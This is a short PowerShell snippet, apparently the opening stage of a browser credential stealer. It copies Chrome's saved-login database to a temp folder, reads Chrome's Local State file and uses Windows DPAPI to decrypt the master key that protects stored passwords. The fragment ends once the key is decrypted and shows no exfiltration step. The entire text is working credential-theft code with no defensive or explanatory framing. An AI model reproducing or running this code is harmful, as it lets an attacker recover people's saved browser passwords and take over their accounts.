$db = "$env:LOCALAPPDATA\Google\Chrome\User Data\Default\Login Data"
Copy-Item $db "$env:TEMP\ld.db" -Force
$state = Get-Content "$env:LOCALAPPDATA\Google\Chrome\User Data\Local State" | ConvertFrom-Json
$key = [Convert]::FromBase64String($state.os_crypt.encrypted_key)
Add-Type -AssemblyName System.Security
$plain = [Security.Cryptography.ProtectedData]::Unprotect($key[5..($key.Length-1)], $null, 'CurrentUser')
